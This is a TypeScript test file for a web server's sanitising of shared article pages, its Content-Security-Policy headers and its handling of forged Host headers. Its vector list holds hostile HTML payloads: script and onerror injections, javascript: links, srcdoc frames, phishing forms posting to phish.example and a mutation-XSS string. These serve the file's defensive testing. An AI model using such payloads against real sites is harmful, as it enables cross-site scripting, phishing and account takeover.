// The HTML pages the server sends: shared article pages carrying hostile HTML, and the app shell's policy.
import Database from 'better-sqlite3';
import { createHash } from 'node:crypto';
import { mkdtempSync, rmSync, utimesSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { databaseFile } from './db';
import { startTestServer, type TestServer } from './testing';

/**
 * Runs the shared article pages and the app shell through one real server, with requests injected
 * rather than sent over a socket. The article tests write their HTML straight into the server's
 * database and then fetch the page, so each must fetch after its own write. The shell tests read
 * an index.html in a temporary folder, and the last one rewrites it: a test that expects the first
 * inline script has to run before that.
 */
let server: TestServer;
const dist = mkdtempSync(join(tmpdir(), 'tamo-dist-'));
const shell = (inline: string) =>
  `<!doctype html><html><head><script>${inline}</script><script type="module" src="/assets/main.js"></script></head><body>TAMO app</body></html>`;

beforeAll(async () => {
  // Written before the server starts, so the page is there whenever the server first reads the
  // folder.
  writeFileSync(join(dist, 'index.html'), shell('window.early = 1;'));
  server = await startTestServer({ size: 10, distDir: dist });
});
afterAll(async () => {
  await server.close();
  // Removed only once the server is closed, as it serves from this folder; `force` keeps a missing
  // folder from failing the run.
  rmSync(dist, { recursive: true, force: true });
});

const get = (url: string) => server.app.inject({ method: 'GET', url });

/** Writes hostile HTML into the brief and body of one article; answers its shared page's address. */
function plant(brief: string, content: string): string {
  // A second connection to the file the server has open, closed in `finally` even when a statement
  // throws.
  const db = new Database(databaseFile(server.dataDir));
  try {
    // Needs a seeded article of this site: without one `row` is undefined and reading `row.id`
    // throws.
    const row = db.prepare('SELECT id, rewrite_url AS rewrite FROM articles WHERE site = 2001276 LIMIT 1').get() as {
      id: number;
      rewrite: string;
    };
    db.prepare('UPDATE articles SET brief = ?, content = ? WHERE id = ?').run(brief, content, row.id);
    return `/m/${row.rewrite}`;
  } finally {
    db.close();
  }
}

/** The policy's directives by name. */
const directives = (policy: string | undefined) =>
  new Map(
    String(policy ?? '')
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .filter((words) => words[0] !== '')
      .map(([name, ...values]) => [name, values]),
  );

describe('shared article pages', () => {
  const vectors = [
    '<script>document.cookie</script>',
    '<img src="x" onerror="fetch(\'/api/Member/Profile/edit\')">',
    '<svg><g onload="alert(1)"></g></svg>',
    '<a href="javascript:alert(1)">link</a>',
    '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
    '<style>body{display:none}</style>',
    '<div style="position:fixed;inset:0;z-index:9;color:red">cover</div>',
    '<form action="/api/Member/Profile/edit"><input name="fields[email]"></form>',
    '<form action="http://phish.example/"><input type="password" name="p"><button formaction="http://phish.example/b">Gửi</button></form>',
    // The backslash escapes the quote for a CSS parser: what follows is a declaration of its own.
    '<div style="color: red\\&quot;; position: fixed; inset: 0">escaped</div>',
    // Unclosed, it holds whatever follows: last, so that the text before it stays to be seen.
    '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  ];

  it('keep the text of hostile HTML and none of its scripts, handlers, frames or style sheets', async () => {
    const url = plant(`<p>Tóm tắt</p>${vectors.slice(0, 3).join('')}`, `<p>Nội dung</p>${vectors.join('')}`);
    const answer = await get(url);
    expect(answer.statusCode).toBe(200);
    const main = /<main>([\s\S]*)<\/main>/.exec(answer.body)?.[1] ?? '';
    expect(main).toContain('Tóm tắt');
    expect(main).toContain('Nội dung');
    expect(main).toContain('cover');
    expect(main).toContain('escaped');
    expect(main).not.toMatch(
      /<script|<iframe|<style|<form|\saction=|\sformaction=|\sonerror=|\sonload=|javascript:|position:\s*fixed|z-index/i,
    );
  });

  it('are served with a policy that runs no script and may be framed by the app only', async () => {
    const answer = await get(plant('<p>a</p>', '<p>b</p>'));
    const policy = directives(answer.headers['content-security-policy'] as string);
    // An empty list means the bare directive: any allow- word after it would give the page some
    // rights back.
    expect(policy.get('sandbox')).toEqual([]);
    expect(policy.get('default-src')).toEqual(["'none'"]);
    // With script-src absent, browsers fall back to default-src, which is 'none' here.
    expect(policy.has('script-src')).toBe(false);
    expect(policy.get('frame-ancestors')).toEqual(["'self'"]);
    // An address without an article must carry the policy too.
    expect((await get('/m/no-such-article')).headers['content-security-policy']).toContain('sandbox');
  });
});

describe('absolute addresses of a shared page', () => {
  /** The shared page of an article with a picture, asked for with a forged Host header. */
  async function forged(target: TestServer) {
    const db = new Database(databaseFile(target.dataDir), { readonly: true });
    const { rewrite } = db
      .prepare("SELECT rewrite_url AS rewrite FROM articles WHERE site = 2001276 AND image != '' LIMIT 1")
      .get() as { rewrite: string };
    db.close();
    const answer = await target.app.inject({ method: 'GET', url: `/m/${rewrite}`, headers: { host: 'evil.example' } });
    return {
      body: answer.body,
      image: /<meta property="og:image" content="([^"]+)">/.exec(answer.body)?.[1] ?? '',
    };
  }

  it('are built on the origin the server serves on, never on the Host header of the request', async () => {
    const { body, image } = await forged(server);
    expect(body).not.toContain('evil.example');
    expect(image).toMatch(/^http:\/\/[\w.:[\]-]+\/upload\/\d+\/\d{4}\//);
    expect(body).toContain(`<img src="${image}"`);
  });

  it('are built on PUBLIC_ORIGIN when it is set', async () => {
    const other = await startTestServer({ size: 10, env: { PUBLIC_ORIGIN: 'https://tamo.example/' } });
    try {
      const { body, image } = await forged(other);
      expect(body).not.toContain('evil.example');
      expect(image).toMatch(/^https:\/\/tamo\.example\/upload\//);
      expect(body).toContain(`<img src="${image}"`);
    } finally {
      await other.close();
    }
  });
});

describe('the app shell', () => {
  const hash = (text: string) => `'sha256-${createHash('sha256').update(text).digest('base64')}'`;

  it('allows scripts of its own origin and its inline scripts by hash only, and no framing by other origins', async () => {
    for (const url of ['/', '/Settings', '/en/Article/List']) {
      const answer = await get(url);
      expect(answer.body).toContain('TAMO app');
      const policy = directives(answer.headers['content-security-policy'] as string);
      expect(policy.get('script-src')).toEqual(["'self'", hash('window.early = 1;')]);
      expect(policy.get('frame-ancestors')).toEqual(["'self'"]);
      expect(policy.get('object-src')).toEqual(["'none'"]);
      expect(policy.get('form-action')).toEqual(["'self'"]);
    }
  });

  it('follows a new build of the page', async () => {
    writeFileSync(join(dist, 'index.html'), shell('window.later = 2;'));
    // The server recomputes the policy when the file's modification time changes. Two writes close
    // together could share a time, so this one is set five seconds ahead.
    utimesSync(join(dist, 'index.html'), new Date(), new Date(Date.now() + 5000));
    const policy = directives((await get('/')).headers['content-security-policy'] as string);
    expect(policy.get('script-src')).toEqual(["'self'", hash('window.later = 2;')]);
  });
});
